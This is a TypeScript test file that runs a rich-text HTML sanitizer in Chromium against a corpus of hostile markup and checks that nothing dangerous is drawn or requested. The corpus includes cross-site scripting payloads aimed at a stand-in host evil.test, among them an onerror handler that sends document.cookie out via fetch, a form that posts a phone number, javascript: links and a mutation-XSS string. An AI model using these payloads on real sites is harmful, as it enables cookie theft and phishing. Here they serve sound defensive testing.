// The rich-text sanitizer in real Chromium, against a corpus of hostile HTML: what comes out is
// drawn in a page, and neither the drawn result nor the network may show that the content got out.
// Both ways of sanitising are run: the browser's own, and the library where the browser has none.
import { fileURLToPath } from 'node:url'
import type { Browser, Page } from 'playwright-core'
import { build } from 'vite'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { launchBrowser } from './harness'

const appOrigin = 'https://app.test'
const assetHost = 'https://assets.test'
const gateway = 'https://gateway.test/gateway'
/**
 * Answers every permitted request, whatever kind of file it wanted, because the tests look at the
 * address asked for and not at the content.
 */
const picture = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=',
  'base64'
)

/** The sanitizer as one script that puts `sanitizeHtml` on the window, with this test's settings. */
async function sanitizerBundle(): Promise<string> {
  const settings = { VITE_ASSET_HOST: assetHost, VITE_GATEWAY_BASE: gateway }
  // Copied before the settings go in; a later copy would restore the test's values instead of the
  // earlier ones.
  const before = { ...process.env }
  // Vite exposes VITE_ variables from the process environment to the code it builds, which is how
  // the hosts above end up in the bundle.
  Object.assign(process.env, settings)
  const output = await build({
    configFile: false,
    logLevel: 'silent',
    build: {
      write: false,
      minify: false,
      // One script: the library comes inside it rather than as a chunk of its own.
      rolldownOptions: { output: { codeSplitting: false } },
      lib: {
        entry: fileURLToPath(new URL('../src/common/richText.ts', import.meta.url)),
        formats: ['iife'],
        name: 'richText'
      }
    }
  }).finally(() => {
    // Runs after a failed build too, so the settings do not leak into whatever this process does
    // next.
    for (const key of Object.keys(settings)) {
      // Assigning undefined to an environment variable would store the text "undefined", so one
      // that was not set before has to be deleted.
      if (before[key] === undefined) delete process.env[key]
      else process.env[key] = before[key]
    }
  })
  // Vite's build may answer with one result or a list of them; with a single format the first is
  // the one wanted.
  const [result] = Array.isArray(output) ? output : [output]
  const chunk = (result as { output: { type: string; code?: string }[] }).output.find((o) => o.type === 'chunk')
  return chunk!.code!
}

/**
 * Pairs of test title and HTML. Each pair is used three times: once with each engine, then in the
 * comparison of the two. A new entry needs no expected output, because the checks are general
 * rules about what may be drawn or requested.
 */
const corpus: [string, string][] = [
  ['a style block restyling the app', '<p>正文</p><style>body{display:none} .tabbar{opacity:0}</style>'],
  [
    'a style block hidden in a template and a noscript',
    '<template><style>*{color:red}</style></template><noscript><style>*{}</style></noscript><p>x</p>'
  ],
  [
    'a form that posts elsewhere',
    '<form action="https://evil.test/steal" method="post"><input name="phone" placeholder="请输入手机号"><button>提交</button></form>'
  ],
  [
    'form controls without a form',
    '<input type="password"><textarea>验证码</textarea><select><option>1</option></select><input type="image" src="https://evil.test/i.png">'
  ],
  ['a fixed overlay', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请重新登录</div>'],
  [
    'sticky, z-index and vendor prefixes',
    '<p style="position:-webkit-sticky;top:0">a</p><p style="position: STICKY; top:0">b</p><span style="z-index:3;position:relative">c</span>'
  ],
  ['a dialog left open', '<dialog open>请输入密码</dialog>'],
  [
    'a picture from another host',
    '<img src="https://evil.test/track.png"><img src="//evil.test/p.png"><img src="http://assets.test.evil.test/x.png">'
  ],
  [
    'a picture by srcset or picture source',
    '<picture><source srcset="https://evil.test/a.png"><img src="/images/demo/a.png" srcset="https://evil.test/b.png 2x"></picture>'
  ],
  [
    'a picture through CSS',
    '<div style="background:url(https://evil.test/bg.png)">a</div><p style="background-image:image-set(url(https://evil.test/i.png) 1x)">b</p><table background="https://evil.test/t.png"><tr><td>c</td></tr></table>'
  ],
  [
    'media from another host',
    '<video src="https://evil.test/v.webm" poster="https://evil.test/p.png" controls></video><audio controls><source src="https://evil.test/a.ogg"></audio><video controls><track src="https://evil.test/t.vtt"></video>'
  ],
  [
    'a path that climbs out of the asset folders',
    '<img src="/images/../gateway/dev/sms/13800138000"><img src="/images/%2e%2e/x.png"><img src="https://assets.test/images/../gateway/x"><img src="/static/..%2fgateway/x">'
  ],
  [
    'links into the app window',
    '<a href="https://evil.test/">官方通知</a><a href="/pages/appLogin/appLogin">登录</a><map name="m"><area href="https://evil.test/" shape="rect" coords="0,0,9,9"></map>'
  ],
  [
    'script roads',
    '<img src=x onerror="fetch(\'https://evil.test/\'+document.cookie)"><a href="javascript:alert(1)">x</a><svg><image href="https://evil.test/s.png"/></svg><math><mtext><img src="https://evil.test/m.png"></mtext></math>'
  ],
  ['mutation through foreign content', '<svg></p><style><a id="</style><img src=x onerror=alert(1)>">'],
  [
    'links to other schemes',
    '<a href="data:text/html,<script>alert(1)</script>">a</a><a href=" vbscript:x">b</a><a href="java&#x09;script:alert(1)">c</a>'
  ],
  [
    "names that hide the document's own",
    '<img id="cookie" src="/static/a.png"><p name="getElementById">x</p><a id="location">y</a>'
  ],
  [
    'embedded documents',
    '<iframe src="https://evil.test/"></iframe><object data="https://evil.test/o"></object><embed src="https://evil.test/e"><link rel="stylesheet" href="https://evil.test/s.css"><meta http-equiv="refresh" content="0;url=https://evil.test/"><base href="https://evil.test/">'
  ]
]

/**
 * The strings are both the keys of the page map and the titles of the test groups.
 */
type Engine = "the browser's own sanitiser" | 'the library'
/**
 * The order matters: the comparison at the end unpacks its results as the browser's own first and
 * the library second.
 */
const engines: Engine[] = ["the browser's own sanitiser", 'the library']

/** What the page's sanitizer makes of the HTML. */
const sanitizeIn = (page: Page, html: string) =>
  page.evaluate((text) => {
    // The bundle is built as an immediately run script named richText, which leaves its exports in
    // a global of that name.
    const { sanitizeHtml } = (window as unknown as { richText: { sanitizeHtml: (html: string) => Promise<string> } })
      .richText
    return sanitizeHtml(text)
  }, html)

describe('rich text in Chromium', () => {
  let browser: Browser
  // One page per engine, opened once and used by all the tests, so each test must replace what the
  // previous one drew.
  const pages = new Map<Engine, Page>()
  // Filled by the route handlers of both pages. It can be shared because the tests here run one
  // after another, and each corpus test empties it first.
  const requested: string[] = []

  beforeAll(async () => {
    // Built before any page opens, since the route handler writes the script into the page it
    // serves.
    const bundle = await sanitizerBundle()
    browser = await launchBrowser()
    for (const engine of engines) {
      const page = await browser.newPage()
      if (engine === 'the library')
        await page.addInitScript(() => {
          // Init scripts run before the page's own, so the bundle finds no Document.parseHTML and
          // has to take the library's way. This must be registered before the page is opened.
          delete (Document as unknown as { parseHTML?: unknown }).parseHTML
        })
      // Registered before goto, because the app address is answered here and exists nowhere else.
      await page.route('**/*', async (route) => {
        const url = route.request().url()
        if (url === `${appOrigin}/`) {
          // The bundle is placed inline, so its text must not contain a closing script tag, which
          // would end the element early.
          return route.fulfill({
            contentType: 'text/html',
            body: `<!doctype html><meta charset="utf-8"><body><div id="body"></div><script>${bundle}</script></body>`
          })
        }
        // Noted before the decision below, so refused addresses are on record as well; only the
        // test's own page is left out.
        requested.push(url)
        if (
          url.startsWith(`${assetHost}/`) ||
          url.startsWith('https://gateway.test/uploads/') ||
          url.startsWith(`${appOrigin}/static/`)
        ) {
          return route.fulfill({ contentType: 'image/png', body: picture })
        }
        // Anything else is cut off here, so hostile addresses in the corpus are recorded but never
        // contacted.
        return route.abort()
      })
      await page.goto(`${appOrigin}/`)
      pages.set(engine, page)
    }
  })

  afterAll(async () => {
    await browser?.close()
  })

  // Without this check, a Chromium lacking parseHTML would leave both groups running the library,
  // and the comparison would set it against itself.
  it("has the browser's own sanitiser here, so both ways are tried", async () => {
    const own = await pages
      .get("the browser's own sanitiser")!
      .evaluate(() => typeof (Document as unknown as { parseHTML?: unknown }).parseHTML)
    expect(own).toBe('function')
  })

  describe.each(engines)('with %s', (engine) => {
    it.each(corpus)('%s', async (_name, hostile) => {
      // Emptied in place, because the route handlers hold this same array.
      requested.length = 0
      const drawn = await pages.get(engine)!.evaluate(async (html) => {
        const { sanitizeHtml } = (
          window as unknown as { richText: { sanitizeHtml: (html: string) => Promise<string> } }
        ).richText
        const body = document.getElementById('body')!
        body.innerHTML = await sanitizeHtml(html)
        // Pictures, media and CSS backgrounds are fetched after the markup is inserted; without
        // the pause the list of requests could be read before they are made.
        await new Promise((resolve) => setTimeout(resolve, 100))
        const all = Array.from(body.querySelectorAll<HTMLElement>('*'))
        // The findings are taken from the live page rather than the HTML text. Computed styles
        // catch every spelling, so "position: STICKY" reads as sticky. HTML tag names come in
        // capitals, while svg and math keep lower case, hence the mixed pattern. An id or name
        // counts as hiding something when the document has a property of that name, as with
        // "cookie". Media addresses are read as raw attributes, so a bad one shows even if nothing
        // was fetched.
        return {
          forbidden: all
            .filter((el) =>
              /^(STYLE|FORM|INPUT|BUTTON|TEXTAREA|SELECT|DIALOG|IFRAME|OBJECT|EMBED|LINK|META|BASE|SCRIPT|svg|math)$/.test(
                el.tagName
              )
            )
            .map((el) => el.tagName),
          lifted: all
            .filter(
              (el) => /fixed|sticky/.test(getComputedStyle(el).position) || getComputedStyle(el).zIndex !== 'auto'
            )
            .map((el) => el.outerHTML),
          handlers: all
            .filter((el) => Array.from(el.attributes).some((a) => a.name.startsWith('on')))
            .map((el) => el.outerHTML),
          links: Array.from(body.querySelectorAll('a[href], area[href]')).map(
            (a) =>
              `${a.getAttribute('target')} ${a.getAttribute('rel')} ${new URL((a as HTMLAnchorElement).href).protocol}`
          ),
          hidden: all
            .filter((el) => ['id', 'name'].some((name) => (el.getAttribute(name) ?? '') in document))
            .map((el) => el.outerHTML),
          media: all.flatMap((el) =>
            ['src', 'poster', 'srcset', 'background']
              .map((name) => el.getAttribute(name))
              .filter((v): v is string => v !== null)
          ),
          bodyShown: getComputedStyle(document.body).display !== 'none'
        }
      }, hostile)
      expect(drawn.forbidden).toEqual([])
      expect(drawn.lifted).toEqual([])
      expect(drawn.handlers).toEqual([])
      expect(drawn.hidden).toEqual([])
      expect(drawn.bodyShown).toBe(true)
      // Each entry joins target, rel and protocol, for instance "_blank noopener noreferrer
      // https:", so a javascript: or data: link fails on its last part. Links that lost their href
      // are not in the list.
      for (const link of drawn.links) expect(link).toMatch(/^_blank noopener noreferrer https?:$/)
      // Attributes are compared as written: /static/ addresses stay relative, while /images/ ones
      // must already carry the asset host.
      for (const address of drawn.media)
        expect(address).toMatch(/^(https:\/\/assets\.test\/images\/|https:\/\/gateway\.test\/uploads\/|\/static\/)/)
      for (const url of requested)
        expect(url).toMatch(
          /^(https:\/\/assets\.test\/images\/|https:\/\/gateway\.test\/uploads\/|https:\/\/app\.test\/static\/)/
        )
    })

    it('keeps what an article may hold: text, pictures, video and audio from home, links that open outside', async () => {
      const kept = await sanitizeIn(
        pages.get(engine)!,
        '<h2 style="color:#333;text-align:center">控糖</h2><p>主食<b>减量</b></p><img src="/images/demo/a.png" alt="图"><img src="https://gateway.test/uploads/u1.png"><video controls poster="/images/demo/p.png"><source src="/images/demo/v.webm"></video><audio controls src="/images/demo/s.ogg"></audio><a href="https://www.example.org/">来源</a><a href="tel:10086">电话</a>'
      )
      // Compared character by character, so attribute order counts too. /images/ paths gain the
      // asset host, pictures gain lazy loading, the video gains playsinline, and both links, even
      // tel:, gain the target and rel that open them outside.
      expect(kept).toBe(
        '<h2 style="color:#333;text-align:center">控糖</h2><p>主食<b>减量</b></p>' +
          '<img src="https://assets.test/images/demo/a.png" alt="图" loading="lazy"><img src="https://gateway.test/uploads/u1.png" loading="lazy">' +
          '<video controls="" poster="https://assets.test/images/demo/p.png" playsinline=""><source src="https://assets.test/images/demo/v.webm"></video>' +
          '<audio controls="" src="https://assets.test/images/demo/s.ogg"></audio>' +
          '<a href="https://www.example.org/" target="_blank" rel="noopener noreferrer">来源</a>' +
          '<a href="tel:10086" target="_blank" rel="noopener noreferrer">电话</a>'
      )
    })
  })

  it.each(corpus)('both ways make the same of %s', async (_name, hostile) => {
    // The two runs can overlap because each engine has a page of its own.
    const [own, library] = await Promise.all(engines.map((engine) => sanitizeIn(pages.get(engine)!, hostile)))
    // Stricter than the rules above: even a harmless difference in the output fails, so an article
    // comes out the same whichever way is taken.
    expect(own).toBe(library)
  })
})
